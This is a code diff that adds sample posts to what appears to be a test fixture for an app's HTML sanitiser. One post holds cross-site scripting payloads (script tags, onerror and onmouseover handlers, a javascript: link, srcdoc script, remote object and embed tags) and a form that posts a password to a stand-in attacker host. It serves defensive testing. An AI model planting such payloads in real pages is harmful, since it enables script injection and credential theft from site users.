@@ -181,6 +181,35 @@ export const posts = [
   post(4, '2026-11-25T09:00:00', 'Logging Water', 0, 'Each tap on a bottle logs 500&nbsp;ml', [
     'Tap again to remove it.',
   ]),
+  // Rich HTML with an embedded video frame, as the site's editor writes it.
+  post(
+    4,
+    '2026-12-26T09:00:00',
+    'Getting Started: the Video Tour',
+    907,
+    'A two-minute tour of the <em>Home</em>, Journal and Programs tabs',
+    [
+      'Watch the <strong>tour</strong> below, then open the <a href="https://help.example.test/journal">journal guide</a>.',
+      '<ul><li>Home: today&#8217;s article</li><li>Journal: meals, water and workouts</li></ul>',
+      '<iframe title="App tour" width="560" height="315" src="https://video.example.test/embed/app-tour" allowfullscreen></iframe>',
+    ],
+  ),
+  // What a compromised or careless editor could publish: none of it may run or reach the screen.
+  post(
+    4,
+    '2026-12-25T09:00:00',
+    'Troubleshooting Sign-In',
+    0,
+    'Check the e-mail address first<script>window.__hostile = "excerpt"</script>',
+    [
+      'Sign-in problems are usually a typo in the address.<script>window.__hostile = "script"</script>',
+      '<img src="x" onerror="window.__hostile = \'onerror\'"><a href="javascript:window.__hostile = \'link\'">Reset help</a>',
+      '<style>body { display: none }</style><form action="https://evil.example.test/steal"><input name="password"></form>',
+      '<object data="https://evil.example.test/x.swf"></object><embed src="https://evil.example.test/x.swf">',
+      '<iframe src="http://insecure.example.test/frame"></iframe><iframe srcdoc="&lt;script&gt;parent.__hostile = \'srcdoc\'&lt;/script&gt;"></iframe>',
+      '<span onmouseover="window.__hostile = \'hover\'">Still stuck? Write to the program admin.</span>',
+    ],
+  ),
 ];
 
 export const pages = [
